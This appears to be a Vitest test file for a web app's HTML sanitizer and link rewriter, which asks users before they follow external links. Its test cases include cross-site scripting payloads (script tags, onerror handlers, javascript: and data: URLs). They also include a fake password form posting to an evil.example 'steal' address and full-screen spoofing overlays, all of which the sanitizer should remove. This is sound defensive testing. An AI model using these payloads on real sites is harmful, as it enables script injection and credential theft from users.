// @vitest-environment jsdom
import { afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
import Framework7 from "framework7/lite";
import "./framework";
import type { Framework } from "./framework";
import {
  LEAVE_APP_ADDRESS_ATTRIBUTE,
  LEAVE_APP_IN_DIALOG_ATTRIBUTE,
  LEAVE_APP_QUESTION,
  installLeaveAppLinks,
} from "./leaveAppLinks";
import {
  rewriteLinks,
  sanitizeServerHtml,
} from "./serverHtml";

/** The HTML as the page would hold it once shown. */
function shown(html: string): HTMLElement {
  const holder = document.createElement("div");
  holder.innerHTML = html;
  return holder;
}

describe("sanitizeServerHtml", () => {
  it.each([
    ["a script element", "<p>Hi</p><script>window.pwned = 1</script>", "<p>Hi</p>"],
    ["an event handler", '<img src="a.png" onerror="window.pwned = 1">', '<img src="a.png">'],
    ["a script address", '<a href="javascript:window.pwned=1">x</a>', "<a>x</a>"],
    ["a script address with odd case and blanks", "<a href=' JaVaScRiPt:alert(1)'>x</a>", "<a>x</a>"],
    ["a data address on a link", '<a href="data:text/html,<script>alert(1)</script>">x</a>', "<a>x</a>"],
    ["a frame", '<iframe src="https://evil.example"></iframe><b>ok</b>', "<b>ok</b>"],
    ["a handler nested inside a link", '<a href="https://ok.example"><img src=x onerror=alert(1)></a>', '<a href="https://ok.example"><img src="x"></a>'],
    ["a script inside SVG", "<svg><script>alert(1)</script><circle r='1'></circle></svg><b>ok</b>", "<b>ok</b>"],
  ])("removes %s", (_case, html, expected) => {
    expect(sanitizeServerHtml(html)).toBe(expected);
  });

  // What could stand in for the app: cover it, hide its chrome, or ask for a password in its place.
  it.each([
    ["a style element", "<p>Hi</p><style>.navbar,.toolbar{display:none!important}</style>", "<p>Hi</p>"],
    ["a style attribute", '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Log in again</div>', "<div>Log in again</div>"],
    ["the framework's classes and the app's ids", '<div class="popup modal-in" id="app">x</div>', "<div>x</div>"],
    [
      "a password form",
      '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label><button type="submit">Log in</button></form>',
      "Password Log in",
    ],
    ["a selection list and a text area", "<select><option>a</option></select><textarea>b</textarea><p>c</p>", "ab<p>c</p>"],
    ["a frame with a style", '<iframe src="https://evil.example" style="position:fixed;inset:0"></iframe>', ""],
    ["an object", '<object data="https://evil.example/x.swf"></object><p>ok</p>', "<p>ok</p>"],
    ["an embed", '<embed src="https://evil.example/x.swf"><p>ok</p>', "<p>ok</p>"],
    ["an open dialog", "<dialog open>Your session has ended</dialog><p>ok</p>", "Your session has ended<p>ok</p>"],
    ["a popover and its opener", '<div popover="manual">x</div><p popovertarget="a">y</p>', "<div>x</div><p>y</p>"],
    ["an image map's address", '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example"></map>', '<map name="m"><area shape="rect" coords="0,0,9,9"></map>'],
    ["SVG, whose links navigate by themselves", '<svg><a href="https://evil.example"><text>tap</text></a></svg>', ""],
    ["data attributes the framework acts on", '<span data-panel="left" data-leave-app-href="https://evil.example">x</span>', "<span>x</span>"],
  ])("removes %s", (_case, html, expected) => {
    expect(sanitizeServerHtml(html)).toBe(expected);
  });

  it("keeps headings, lists, emphasis, links and pictures", () => {
    const html =
      '<h3>Opening times</h3><ul><li><em>Mon</em> to <strong>Fri</strong></li></ul><ol><li>one</li></ol><p><a href="https://ok.example" title="Site">site</a> <img src="https://ok.example/a.png" alt="A" width="20"></p><blockquote>q</blockquote>';
    expect(sanitizeServerHtml(html)).toBe(html);
  });

  it.each([
    ["an e-mail address", '<a href="mailto:hello@verdalune.example">mail</a>'],
    ["a telephone number", '<a href="tel:+441234567890">call</a>'],
    ["an address within the text", '<a href="#opening-times">times</a>'],
  ])("keeps a link to %s", (_case, html) => {
    expect(sanitizeServerHtml(html)).toBe(html);
  });

  it.each(["sms:+441234567890", "ftp://files.example/a", "xmpp:a@b.example", "callto:alice", "intent://scan/#Intent;end", "file:///etc/passwd"])(
    "drops an address the app cannot open: %s",
    (address) => {
      expect(sanitizeServerHtml(`<a href="${address}">x</a>`)).toBe("<a>x</a>");
    },
  );

  it("keeps ordinary formatting and web links", () => {
    const html = '<h2>Title</h2><p>Some <strong>bold</strong> text and <a href="https://ok.example/page">a link</a>.</p>';
    expect(sanitizeServerHtml(html)).toBe(html);
  });
});

describe("rewriteLinks", () => {
  it("makes a link inert, keeping its address and its harmless attributes", () => {
    const link = shown(rewriteLinks('<p>See <a class="more" href="https://ok.example/a?b=1&amp;c=2" title="More">this</a></p>', false)).querySelector("a")!;
    expect(link.hasAttribute("href")).toBe(false);
    expect(link.getAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE)).toBe("https://ok.example/a?b=1&c=2");
    expect(link.hasAttribute("class")).toBe(false);
    expect(link.title).toBe("More");
    expect(link.textContent).toBe("this");
    expect(link.hasAttribute(LEAVE_APP_IN_DIALOG_ATTRIBUTE)).toBe(false);
  });

  it("marks links in a dialog's text", () => {
    const link = shown(rewriteLinks('<a href="https://ok.example">terms</a>', true)).querySelector("a")!;
    expect(link.hasAttribute(LEAVE_APP_IN_DIALOG_ATTRIBUTE)).toBe(true);
  });

  it.each([
    ["double quotes", '<a href="https://ok.example">x</a>'],
    ["single quotes", "<a href='https://ok.example'>x</a>"],
    ["no quotes", "<a href=https://ok.example>x</a>"],
    ["upper-case tag and attribute", '<A HREF="https://ok.example">x</A>'],
    ["blanks around the equals sign", "<a href = 'https://ok.example'>x</a>"],
    ["a quoted > in an earlier attribute", '<a title="a > b" href="https://ok.example">x</a>'],
    ["a protocol-relative address", "<a href='//ok.example'>x</a>"],
    ["blanks around the address", '<a href=" https://ok.example ">x</a>'],
    ["an image map's area", '<img src="m.png" usemap="#m" alt="map"><map name="m"><area shape="rect" coords="0,0,9,9" alt="go" href=https://ok.example></map>'],
  ])("asks before leaving for a link written with %s", (_case, html) => {
    const link = shown(rewriteLinks(html, false)).querySelector("a, area")!;
    expect(link.getAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE)).toMatch(/^https:\/\/ok\.example\/?$/);
    expect(link.hasAttribute("href")).toBe(false);
    expect([link.getAttribute("role"), link.getAttribute("tabindex")]).toEqual(["link", "0"]);
  });

  it.each([
    ["a link", "<a href='/home'>x</a>"],
    ["an area", "<map name='m'><area href=#top alt=top></map>"],
  ])("keeps no address inside the app for %s, written in any form", (_case, html) => {
    const link = shown(rewriteLinks(html, false)).querySelector("a, area")!;
    expect(link.hasAttribute("href")).toBe(false);
    expect(link.hasAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE)).toBe(false);
  });

  it("rewrites every link of a text", () => {
    const holder = shown(rewriteLinks('<a href="https://one.example">1</a> and <a href="https://two.example">2</a>', false));
    expect([...holder.querySelectorAll("a")].map((a) => a.getAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE))).toEqual([
      "https://one.example",
      "https://two.example",
    ]);
  });

  it.each([
    ["a script address", '<a href="javascript:window.pwned=1">x</a>'],
    ["a data address", '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>'],
    ["a script address the server marked itself", `<a ${LEAVE_APP_ADDRESS_ATTRIBUTE}="javascript:alert(1)">x</a>`],
  ])("keeps no address for %s", (_case, html) => {
    const link = shown(rewriteLinks(html, false)).querySelector("a")!;
    expect(link.hasAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE)).toBe(false);
    expect(link.hasAttribute("href")).toBe(false);
  });

  it.each([
    ["an e-mail address", "mailto:hello@verdalune.example?subject=Trail"],
    ["a telephone number", "tel:+441234567890"],
  ])("keeps a rewritten link to %s", (_case, address) => {
    const link = shown(rewriteLinks(`<a href="${address}">x</a>`, false)).querySelector("a")!;
    expect(link.getAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE)).toBe(address);
  });

  it.each([
    ["of another scheme", '<a href="sms:+441234567890">x</a>'],
    ["without a scheme, which cannot leave the app", '<a href="/sculptures/3">x</a>'],
    ["of another scheme that the server marked itself", `<a ${LEAVE_APP_ADDRESS_ATTRIBUTE}="ftp://files.example/a">x</a>`],
  ])("keeps no rewritten address %s", (_case, html) => {
    const link = shown(rewriteLinks(html, false)).querySelector("a")!;
    expect(link.hasAttribute(LEAVE_APP_ADDRESS_ATTRIBUTE)).toBe(false);
    expect(link.hasAttribute("href")).toBe(false);
  });

  it("sanitises the rest of the text", () => {
    expect(rewriteLinks('<a href="https://ok.example" onclick="alert(1)">x</a><script>alert(2)</script>', false)).toBe(
      `<a ${LEAVE_APP_ADDRESS_ATTRIBUTE}="https://ok.example" role="link" tabindex="0">x</a>`,
    );
  });

  it("keeps a rewritten link in the keyboard's reach and announced as a link; a dropped address is not", () => {
    const links = shown(rewriteLinks('<a href="https://ok.example">x</a><a href="ftp://files.example">y</a>', false)).querySelectorAll("a");
    expect([links[0].getAttribute("role"), links[0].tabIndex]).toEqual(["link", 0]);
    expect([links[1].hasAttribute("role"), links[1].hasAttribute("tabindex")]).toEqual([false, false]);
  });
});

describe("installLeaveAppLinks", () => {
  let app: Framework;
  let uninstall: () => void = () => {};

  beforeAll(() => {
    const root = document.createElement("div");
    root.id = "leave-app-links-app";
    document.body.append(root);
    app = new Framework7({ el: "#leave-app-links-app", theme: "md" }) as Framework;
  });

  beforeEach(() => {
    uninstall = installLeaveAppLinks(app);
  });

  afterEach(() => {
    uninstall();
    document.querySelectorAll<HTMLElement>(".dialog.modal-in").forEach((dialog) => app.dialog.close(dialog, false));
    app.el.replaceChildren();
  });

  function openDialogs(): string[] {
    return [...document.querySelectorAll(".dialog.modal-in .dialog-text")].map((text) => text.textContent ?? "");
  }

  it("asks before leaving when a rewritten link on a page is tapped", () => {
    const page = shown(rewriteLinks('<p><a href="https://ok.example"><b>go</b></a></p>', false));
    app.el.append(page);

    const tap = new MouseEvent("click", { bubbles: true, cancelable: true });
    page.querySelector("b")!.dispatchEvent(tap);

    expect(tap.defaultPrevented).toBe(true);
    expect(openDialogs()).toEqual([LEAVE_APP_QUESTION]);
    expect(page.isConnected).toBe(true);
  });

  it("asks before leaving when Enter is pressed on a rewritten link", () => {
    const page = shown(rewriteLinks('<p><a href="https://ok.example">go</a></p>', false));
    app.el.append(page);

    const press = new KeyboardEvent("keydown", { key: "Enter", bubbles: true, cancelable: true });
    page.querySelector("a")!.dispatchEvent(press);

    expect(press.defaultPrevented).toBe(true);
    expect(openDialogs()).toEqual([LEAVE_APP_QUESTION]);
  });

  it("closes the dialog that shows the text and leaves the question on screen", () => {
    app.dialog.create({ text: rewriteLinks('Read the <a href="https://ok.example/terms">terms</a>', true) }).open(false);
    expect(openDialogs()).toEqual(["Read the terms"]);

    document.querySelector<HTMLElement>(`a[${LEAVE_APP_ADDRESS_ATTRIBUTE}]`)!.click();

    expect(openDialogs()).toEqual([LEAVE_APP_QUESTION]);
  });

  it("asks before leaving when an image map's area is tapped", () => {
    const page = shown(rewriteLinks("<img src='m.png' usemap='#m' alt='map'><map name='m'><area shape='rect' coords='0,0,9,9' alt='go' href='https://ok.example'></map>", false));
    app.el.append(page);

    const tap = new MouseEvent("click", { bubbles: true, cancelable: true });
    page.querySelector("area")!.dispatchEvent(tap);

    expect(tap.defaultPrevented).toBe(true);
    expect(openDialogs()).toEqual([LEAVE_APP_QUESTION]);
  });

  it("ignores taps elsewhere", () => {
    const page = shown(rewriteLinks("<p><span>plain</span> text</p>", false));
    app.el.append(page);
    page.querySelector("span")!.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
    expect(openDialogs()).toEqual([]);
  });
});
